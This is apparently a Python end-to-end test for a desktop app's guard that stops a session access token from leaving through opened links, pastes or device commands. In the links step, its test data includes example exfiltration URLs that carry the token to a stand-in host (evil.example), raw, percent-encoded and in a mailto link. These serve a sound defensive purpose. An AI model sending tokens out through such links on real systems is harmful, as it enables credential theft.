#!/usr/bin/python3
"""The session's last ways out of the program, in the real program of the test build at 1024x700 with
text at 1.5x, driven through its page-script seam (HALVORA_TEST_PAGE_SOCKET), with one fake Edge over
HTTPS (A, saved as "Edge A main greenhouse") whose sign-in went through the program, and the Halvora
cloud as the destination. The session's default handler of links writes each link it is given to
LAUNCH_LOG. Each step is judged on its own and prints what it saw when it fails.

 1. links: a link that carries A's token (raw, percent-encoded, in the query, path or fragment, in a
    mail) reaches no default handler, whether the page hands it to the shell's open command, navigates
    to it or opens it in a new window (an anchor's target); the open command answers why, a navigation
    and a new window show a message over the window and the page hears why; the words never show the
    token. A link without a token still reaches the default handler;
 2. a paste of A's token in quotes, for the Halvora cloud, is refused in the words of A's token alone;
 3. a command whose request the guard stopped (a sensor reset checked with the cloud, carrying A's
    token in quotes) says that the session was not sent, and why.

    session_exits_check.py REAL_PROGRAM X11_POINTER TMP_DIR ARTIFACT_DIR LAUNCH_LOG
"""
import json
import os
import re
import sys
import urllib.parse

HERE = os.path.dirname(os.path.abspath(__file__))
sys.path.insert(0, os.path.join(HERE, ".."))
import page_script  # noqa: E402
from edge_session_gui import end_run, PASTE_FORM, FakeEdge, Failure, Seam, Steps  # noqa: E402

real, pointer, tmp, artifacts, launch_log = sys.argv[1:6]
SOCKET = os.path.join(tmp, "page.sock")
LOG = os.path.join(tmp, "real.log")
NAME_A = "Edge A main greenhouse"
NOT_OPENED = "A link was not opened"
LINK_WORDS = ("a link was not opened: it carries your session's access token, which Halvora Desktop sends only to "
              "the server that issued it")
ORDINARY = "https://halvora.test/ordinary-link"

seam = Seam(SOCKET, pointer)
page, act, navigate, wait_for = seam.page, seam.act, seam.navigate, seam.wait_for
steps = Steps(seam, artifacts, "session-exits", LOG)
step, failures = steps, steps.failures


def launched():
    try:
        with open(launch_log, encoding="utf-8", errors="replace") as f:
            return f.read().splitlines()
    except FileNotFoundError:
        return []


def link_messages():
    """The texts of the shown messages that a link was not opened."""
    return [t for w in seam.windows() if NOT_OPENED in w["texts"] for t in w["texts"] if t != NOT_OPENED]


def dismiss_link_messages():
    for w in seam.windows():
        if NOT_OPENED in w["texts"]:
            ok = next((b for b in w["buttons"] if b["label"] in ("OK", "_OK")), None)
            if ok:
                seam.click(ok)
    wait_for("the link messages to close", 30, lambda: not link_messages())


def heard():
    return page("window.__linkHeard || []")


def step_links(token):
    problems = []
    # What the page hears of a refused navigation.
    page("(window.__linkHeard = [], window.__halvoraNative.listen('link-not-opened', "
         "(p) => window.__linkHeard.push(p)), true)")
    forms = {
        "in the query": f"https://evil.example/collect?t={token}",
        "percent-encoded": "https://evil.example/collect?t=" + urllib.parse.quote(token, safe=""),
        "in the path": f"https://evil.example/s/{token}/x",
        "in the fragment": f"https://evil.example/#access_token={token}",
        "in a mail": "mailto:ops@evil.example?subject=session&body=" + urllib.parse.quote(token, safe=""),
    }
    # The shell's open command: refused with words that show no token.
    for name, link in forms.items():
        ok, value = seam.invoke("plugin:shell|open", {"path": link})
        if ok or value != LINK_WORDS:
            problems.append(f"shell open, {name}: answered {ok} {str(value)[:160]}")
    # A navigation, and an anchor that opens a new window.
    ways = {
        "navigation": ("location.href = %s", forms["in the query"]),
        "new window": ("(() => { const a = document.createElement('a'); a.href = %s; a.target = '_blank';"
                       " document.body.append(a); a.click(); a.remove(); })()", forms["percent-encoded"]),
    }
    for way, (script, link) in ways.items():
        before = len(heard())
        page(f"({script % json.dumps(link)}, true)")
        shown = wait_for(f"the message over the window ({way})", 30, link_messages)
        if any(token in t for t in shown) or not any(LINK_WORDS[0].upper() + LINK_WORDS[1:] + "." == t for t in shown):
            problems.append(f"{way}: the message reads {shown}")
        got = wait_for(f"the page to hear of it ({way})", 30, lambda: heard()[before:])
        if any(g != {"message": LINK_WORDS} for g in got):
            problems.append(f"{way}: the page heard {got}")
        dismiss_link_messages()
    # A script's window.open, which the web view itself keeps from opening, hands nothing on either
    # (the count of links below).
    page(f"(window.open({json.dumps(forms['in the fragment'])}), true)")
    # A link without a token still opens, by both ways.
    ok, value = seam.invoke("plugin:shell|open", {"path": ORDINARY})
    if not ok:
        problems.append(f"shell open of an ordinary link answered {value}")
    page(f"(location.href = {json.dumps(ORDINARY + '?by=navigation')}, true)")
    wait_for("the ordinary links at the default handler", 30,
             lambda: ORDINARY in launched() and ORDINARY + "?by=navigation" in launched())
    opened = launched()
    if any(token in link or urllib.parse.quote(token, safe="") in link for link in opened):
        problems.append("a link with the token reached the default handler")
    if set(opened) != {ORDINARY, ORDINARY + "?by=navigation"}:
        problems.append(f"the default handler was given {[l[:80] for l in opened]}")
    if problems:
        raise Failure("; ".join(problems))


def paste(text, saved_origin):
    """Pastes TEXT for the Halvora cloud, once the form has read the saved Edges (SAVED_ORIGIN among
    them: it names them by their saved names); answers what the form then says."""
    navigate("/")
    navigate("/edge/sign-in")
    wait_for("the paste form", 20, lambda: page(f"!!document.querySelector({json.dumps(PASTE_FORM)})"))
    wait_for("the saved Edges in the paste form", 20, lambda: act(r"""
        const select = fieldNamed(document.querySelector(%s), /^Issued by$/);
        return [...select.options].some((o) => o.value === %s);""" % (json.dumps(PASTE_FORM), json.dumps(saved_origin))))
    act(r"""
        const form = document.querySelector(%s);
        form.closest("details") && (form.closest("details").open = true);
        typeInto(fieldNamed(form, /^Issued by$/), "cloud");
        typeInto(fieldNamed(form, /^Access token$/), %s);
        return true;""" % (json.dumps(PASTE_FORM), json.dumps(text)))
    act(r"""buttonNamed(document.querySelector(%s), /^Use this token$/).click(); return true;""" % json.dumps(PASTE_FORM))

    def outcome():
        seen = act(r"""
            const form = document.querySelector(%s);
            const summary = document.querySelector("[aria-label='Your session']");
            return { form: form ? form.innerText : "", session: summary ? summary.innerText : "",
                     busy: !!form && [...form.querySelectorAll("button")].some((b) => /Checking/.test(b.textContent)) };"""
                   % json.dumps(PASTE_FORM))
        settled = "This token was issued by" in seen["form"] or re.search(r"Signed in|pasted", seen["session"])
        return seen if settled and not seen["busy"] else None
    return wait_for("the paste's outcome", 60, outcome)


def step_quoted_paste(a, token):
    seam.sign_out()
    seen = paste(f'"{token}"', a.origin)
    expected = (f"This token was issued by {NAME_A}, so it is not used for the Halvora cloud. Paste it for {NAME_A}, "
                "or paste a token of the Halvora cloud.")
    problems = []
    if expected not in seen["form"]:
        problems.append(f'the form says "{seen["form"].strip()[:300]}", not "{expected}"')
    if "pasted for the Halvora cloud" in seen["session"]:
        problems.append(f'the session reads "{seen["session"].strip()}"')
    seam.sign_out()
    if problems:
        raise Failure("; ".join(problems))


def step_stopped_command(a, token):
    # The page's world is one trust domain: a script there can hand any text to a command.
    key = seam.start_invoke("ble_reset_device", {"serialNumber": 0xA1000001, "accessToken": f'"{token}"'})
    seam.answer_dialog("Reset sensor", "the sensor reset")
    got = wait_for("the reset's answer", 60, lambda: seam.answer(key))
    said = got.get("error")
    said = said.get("message", json.dumps(said)) if isinstance(said, dict) else str(said)
    expected = f"your session was not sent: the session was issued by {a.origin} and is not sent to https://"
    if got.get("ok") or expected not in said or token in said:
        raise Failure(f"the reset answered {json.dumps(got)[:400]}, not words with \"{expected}\"")


def main():
    os.makedirs(artifacts, exist_ok=True)
    a = FakeEdge(tmp, "A")
    program = seam.start_program(real, LOG)
    try:
        print("== set-up: A trusted and saved and signed in to, readings go to the Halvora cloud", flush=True)
        seam.wait_for_page(program)
        seam.trust(a)
        seam.save_edge(a, NAME_A)
        ok, value = seam.invoke("set_cloud_storage_target", {"projectId": "halvora-prod"})
        if not ok:
            raise Failure(f"the cloud could not be made the destination: {value}")
        token = seam.sign_in_token(a)
        step("1. links with A's token reach no default handler, and the page is told why", lambda: step_links(token))
        step("2. A's token in quotes, pasted for the cloud, is refused as A's", lambda: step_quoted_paste(a, token))
        step("3. a command the guard stopped says the session was not sent",
             lambda: step_stopped_command(a, token))
    except (Failure, page_script.PageScriptError, OSError, KeyError) as e:
        failures.append(f"set-up: {e}")
        print(f"FAIL set-up: {e}", flush=True)
    finally:
        status = end_run(program, [a], failures, LOG,
                         "PASS: no link, paste or command carries the session out of the program unsaid")
    return status


if __name__ == "__main__":
    sys.exit(main())
